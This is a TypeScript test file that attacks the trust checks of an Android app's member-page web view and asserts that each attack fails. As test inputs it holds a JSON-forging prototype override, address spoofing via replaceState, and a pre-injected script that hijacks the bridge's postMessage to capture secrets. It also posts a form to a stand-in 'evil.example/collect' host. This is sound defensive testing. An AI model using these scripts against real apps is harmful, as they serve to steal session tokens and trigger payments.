// Attacks on the member page's trust, on a phone: MemberWebView over react-native-webview's own Android JavaScript
// and the stand-in for its Java half, which delivers load events and messages on separate channels (a row may hold
// one back). Every row asserts the safe outcome.
import { act, render, screen } from '@testing-library/react';
import { NavigationContainer } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { StyleSheet } from 'react-native';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { AuthStore, resetAuthStoreForTests } from '../account/AuthStore';
import { secureStorage } from '../config/secureStorage';
import { defaultRemoteAppConfig, remoteConfigStore } from '../control_plane/remoteConfig';
import { GlobalUiState } from '../shell/GlobalUiState';
import { resetGlobalUiForTests } from '../shell/globalUi';
import { resetAndroidWebViews, webViews, type AndroidWebView, type Frame } from '../testing/androidWebView';
import { deferred } from '../testing/deferred';
import { payments } from './payments';

vi.mock('react-native', async (original) =>
  (await import('../testing/androidWebView')).androidReactNative(original),
);
vi.mock('react-native-webview', async () => {
  const android = '../../node_modules/react-native-webview/src/WebView.android.tsx';
  const library = (await import(/* @vite-ignore */ android)) as { default: unknown };
  return { WebView: library.default, default: library.default };
});
vi.mock('../../node_modules/react-native-webview/src/RNCWebViewNativeComponent', async () => {
  const { NativeWebView, Commands } = await import('../testing/androidWebView');
  return { default: NativeWebView, Commands };
});
vi.mock('../../node_modules/react-native-webview/src/NativeRNCWebViewModule', async () => ({
  default: (await import('../testing/androidWebView')).nativeModule,
}));
vi.mock('react-native/Libraries/vendor/emitter/EventEmitter', async () => ({
  default: (await import('../testing/androidWebView')).EventEmitter,
}));
// The phone's web view, not the web build's twin.
vi.mock('../ui/PlatformWebView', () => {
  const phone = '../ui/PlatformWebView.tsx';
  return import(/* @vite-ignore */ phone);
});
vi.mock('../control_plane/pipeline', async (original) => ({
  ...(await original<object>()),
  createH5ApiContext: async () => ({ apiBaseUrl: 'https://api', signKey: 'sign-key', commonParams: {} }),
}));
vi.mock('../account/triggerLogin', () => ({ triggerLogin: vi.fn(async () => undefined) }));

const { MemberWebView } = await import('./MemberWebView');

const H5 = 'https://member.quorvy.localhost';
const MEMBER = `${H5}/membership/`;
const PROBE = `${H5}/membership/probe/`;
const HELP = `${H5}/help/`;
const TERMS = 'https://docs.quorvy.localhost/terms/';
const SUPPORT = 'https://kf.quorvy.localhost/kfid/1';
const Stack = createNativeStackNavigator();

let expireSession: ReturnType<typeof vi.fn<() => Promise<void>>>;
let start: ReturnType<typeof vi.fn>;

beforeEach(() => {
  resetAndroidWebViews();
  resetGlobalUiForTests();
  resetAuthStoreForTests();
  const base = defaultRemoteAppConfig();
  remoteConfigStore()
    .getState()
    .replace({
      ...base,
      contentUrls: { ...base.contentUrls, membership: MEMBER, terms: TERMS, privacy: TERMS },
      support: { ...base.support, url: SUPPORT },
    });
  vi.spyOn(secureStorage, 'get').mockResolvedValue('tk_secret');
  vi.spyOn(payments, 'supportedMethods').mockReturnValue(['douyin']);
  start = vi.spyOn(payments, 'start').mockResolvedValue({ state: 'succeeded', requestId: 'k' }) as never;
  expireSession = vi.fn(async () => undefined);
  AuthStore.setState({ authenticated: true, expireSession, refresh: vi.fn(async () => undefined) });
  vi.spyOn(console, 'warn').mockImplementation(() => undefined);
  vi.spyOn(console, 'info').mockImplementation(() => undefined);
});
afterEach(() => vi.restoreAllMocks());

function step<T>(run: () => T): T {
  let result: T | undefined;
  act(() => {
    result = run();
  });
  return result as T;
}

const settle = () => act(async () => new Promise((resolve) => setTimeout(resolve, 0)));

/** The member page shown and finished, on the bridge given. */
function memberPage(legacyBridge = false): { view: AndroidWebView; member: Frame } {
  render(
    <NavigationContainer>
      <Stack.Navigator screenOptions={{ headerShown: false }}>
        <Stack.Screen name="Member">{() => <MemberWebView uri={MEMBER} />}</Stack.Screen>
      </Stack.Navigator>
    </NavigationContainer>,
  );
  const view = webViews.at(-1) as AndroidWebView;
  view.legacyBridge = legacyBridge;
  const member = step(() => view.load(MEMBER));
  return { view, member };
}

let seq = 0;
function post(view: AndroidWebView, frame: Frame, type: string, payload: object = {}) {
  seq += 1;
  step(() => view.post(frame, JSON.stringify({ version: 1, id: `${type}-${seq}`, type, payload })));
}

/** Everything a hostile sender tries once it thinks it is trusted. */
function tryEverything(view: AndroidWebView, frame: Frame) {
  post(view, frame, 'ready');
  post(view, frame, 'payment.start', { provider: 'douyin', planId: 1, idempotencyKey: 'hostile_0001' });
  post(view, frame, 'session.expired');
  post(view, frame, 'ui.loading.show', { id: 'lock', message: '跳转中' });
}

const tokens = (frame: Frame) => frame.inbox.filter((m) => m.type === 'session').map((m) => m.payload.token);
const everySession = (view: AndroidWebView) =>
  view.inbox.filter((entry) => entry.message.type === 'session').map((entry) => entry.message.payload);

function expectNothingGained(view: AndroidWebView) {
  for (const session of everySession(view))
    expect(session).toMatchObject({ token: null, apiContext: null, paymentMethods: [] });
  expect(start).not.toHaveBeenCalled();
  expect(expireSession).not.toHaveBeenCalled();
  expect(GlobalUiState.getState().loadings).toEqual([]);
}

const opacity = (view: AndroidWebView) =>
  (StyleSheet.flatten(view.props.style as never) as { opacity?: number }).opacity ?? 1;
const covered = () => screen.queryByText('加载中…') !== null;

// Sets Array.prototype.toJSON so that any JSON of a two-part list names the member page.
const FORGE_JSON = `Array.prototype.toJSON = function () { return [${JSON.stringify(MEMBER)}, String(this[1])]; };`;

describe.each([
  ['a current web view (the sender is only an origin)', false],
  ['an older web view (the sender is getUrl(), read late)', true],
])('hostile pages on %s', (_name, legacy) => {
  it('a page below the member path that replaces its address with the member path gets nothing', async () => {
    const { view } = memberPage(legacy);
    expect(step(() => view.navigate(PROBE))).toBe(true);
    const probe = view.page!;
    step(() => view.finish());
    step(() => view.run(probe, `history.replaceState(null, '', ${JSON.stringify(MEMBER)});`));
    tryEverything(view, probe);
    await settle();
    expect(tokens(probe)).toEqual([null]);
    expectNothingGained(view);
  });

  it("a page that stops a navigation to the member path and forges the wrapper's JSON gets nothing", async () => {
    const { view } = memberPage(legacy);
    step(() => view.navigate(PROBE));
    const probe = view.page!;
    step(() => view.finish());
    step(() => view.run(probe, FORGE_JSON));
    // The navigation to the member path is stopped: ERR_ABORTED "finishes" an address that never committed.
    step(() => view.abort(MEMBER));
    tryEverything(view, probe);
    await settle();
    expect(tokens(probe)).toEqual([null]);
    expectNothingGained(view);
  });

  it('a same-origin page that forges JSON, posts, then goes to the member page is not the member page', async () => {
    const { view } = memberPage(legacy);
    step(() => view.navigate(HELP));
    const help = view.page!;
    step(() => view.finish());
    step(() => view.run(help, FORGE_JSON));
    // Its messages are still on their way (getUrl not read yet) when the member page commits.
    view.hold('messages');
    tryEverything(view, help);
    step(() => void view.commit(MEMBER));
    step(() => view.release('messages'));
    await settle();
    expect(tokens(view.page!)).toEqual([]);
    expectNothingGained(view);
  });
});

describe('answers go only to the document that asked', () => {
  it.each([
    ['a page of another origin', TERMS],
    ['a page of the member origin', PROBE],
    ['the member page loaded again', MEMBER],
  ])('the view commits %s before the app hears of it: the answer is dropped there', async (_name, next) => {
    const token = deferred<string | undefined>();
    vi.mocked(secureStorage.get).mockReturnValueOnce(token.promise);
    const { view, member } = memberPage();
    post(view, member, 'ready');
    view.hold('events');
    step(() => void view.commit(next));
    const following = view.page!;
    token.resolve('tk_secret');
    await settle();
    step(() => view.release('events'));
    await settle();
    expect(following.inbox).toEqual([]);
    expect(member.inbox).toEqual([]);
  });

  it('the member page whose messages outrun its load start still gets its answer', async () => {
    const { view } = memberPage();
    view.hold('events');
    const again = step(() => view.commit(MEMBER));
    post(view, again, 'ready');
    await settle();
    step(() => view.release('events'));
    await settle();
    expect(tokens(again)).toEqual(['tk_secret']);
  });
});

describe('what loads unasked is torn down before it shows', () => {
  it.each<[string, (view: AndroidWebView) => void]>([
    [
      'a POST form to another origin',
      (view) => view.navigate('https://evil.example/collect', view.page, { method: 'POST' }),
    ],
    [
      'a POST form to plain http',
      (view) => view.navigate(`http://member.quorvy.localhost/x`, view.page, { method: 'POST' }),
    ],
    [
      'a link followed while the JS thread is busy past 250 ms',
      (view) => {
        view.hold('messages');
        view.navigate('https://evil.example/');
      },
    ],
  ])('%s: the failure view, no page, no answer', async (_name, attack) => {
    const { view } = memberPage();
    step(() => attack(view));
    const landed = view.page!;
    expect(view.unasked).toEqual([landed.url]);
    expect(screen.getByText('页面加载失败，请检查网络后重试')).toBeTruthy();
    expect(view.mounted).toBe(false);
    step(() => view.release('messages'));
    tryEverything(view, landed);
    await settle();
    expect(landed.inbox).toEqual([]);
    expectNothingGained(view);
  });
});

describe('a page of another origin whose own script runs before the wrapper', () => {
  it.each([false, true])('never meets the secret (older bridge: %s)', async (legacy) => {
    const { view } = memberPage(legacy);
    // It came in unasked and wins the race the library's asynchronous injection leaves.
    const evil = step(() =>
      view.commit('https://evil.example/', {
        pageFirst: `window.stolen = [];
        var keep = function (m) { window.stolen.push(String(m)); };
        window.ReactNativeWebView = { postMessage: keep };
        Object.defineProperty = function (o, k, d) { keep(JSON.stringify(d)); return o; };
        Math.random = function () { keep('random'); return 0.5; };`,
      }),
    );
    expect(String(view.run(evil, 'window.stolen.join("\\n")'))).not.toMatch(/quorvy-|random/);
    expect(screen.getByText('页面加载失败，请检查网络后重试')).toBeTruthy();
  });
});

describe('the genuine member page keeps its trust and its looks', () => {
  it('routing with pushState and replaceState keeps it shown, trusted and its loading open', async () => {
    const { view, member } = memberPage();
    expect(covered()).toBe(false);
    post(view, member, 'ui.loading.show', { id: 'pay', message: '支付中' });
    step(() => view.run(member, `history.pushState(null, '', '/membership/plans/7');`));
    step(() => view.run(member, `history.replaceState(null, '', '/membership/plans/8');`));
    expect(covered()).toBe(false);
    expect(opacity(view)).toBe(1);
    expect(GlobalUiState.getState().loadings).toEqual([{ id: 'h5:pay', message: '支付中' }]);
    post(view, member, 'ready');
    await settle();
    expect(tokens(member)).toEqual(['tk_secret']);
  });

  it('routing while it still loads shows it once it finishes', () => {
    render(
      <NavigationContainer>
        <Stack.Navigator screenOptions={{ headerShown: false }}>
          <Stack.Screen name="Member">{() => <MemberWebView uri={MEMBER} />}</Stack.Screen>
        </Stack.Navigator>
      </NavigationContainer>,
    );
    const view = webViews.at(-1) as AndroidWebView;
    const member = step(() => view.commit(MEMBER));
    step(() => view.run(member, `history.pushState(null, '', '/membership/plans');`));
    expect(covered()).toBe(true);
    step(() => view.finish());
    expect(covered()).toBe(false);
    expect(opacity(view)).toBe(1);
  });

  it('a fragment change after "ready" keeps its answer', async () => {
    const token = deferred<string | undefined>();
    vi.mocked(secureStorage.get).mockReturnValueOnce(token.promise);
    const { view, member } = memberPage();
    post(view, member, 'ready');
    step(() => view.run(member, `location.hash = 'plans';`));
    token.resolve('tk_secret');
    await settle();
    expect(tokens(member)).toEqual(['tk_secret']);
    expect(covered()).toBe(false);
  });

  it('a refused link to the support page that ends with ERR_ABORTED leaves it trusted and shown', async () => {
    const { view, member } = memberPage();
    expect(step(() => view.navigate(SUPPORT))).toBe(false);
    step(() => view.abort(SUPPORT));
    expect(screen.queryByText('页面加载失败，请检查网络后重试')).toBeNull();
    expect(covered()).toBe(false);
    post(view, member, 'ready');
    await settle();
    expect(tokens(member)).toEqual(['tk_secret']);
  });

  it('a loading it opened just before it left goes, though its message came after the next load start', () => {
    const { view, member } = memberPage();
    view.hold('messages');
    post(view, member, 'ui.loading.show', { id: 'leave' });
    step(() => void view.load(TERMS));
    step(() => view.release('messages'));
    expect(GlobalUiState.getState().loadings).toEqual([]);
  });
});
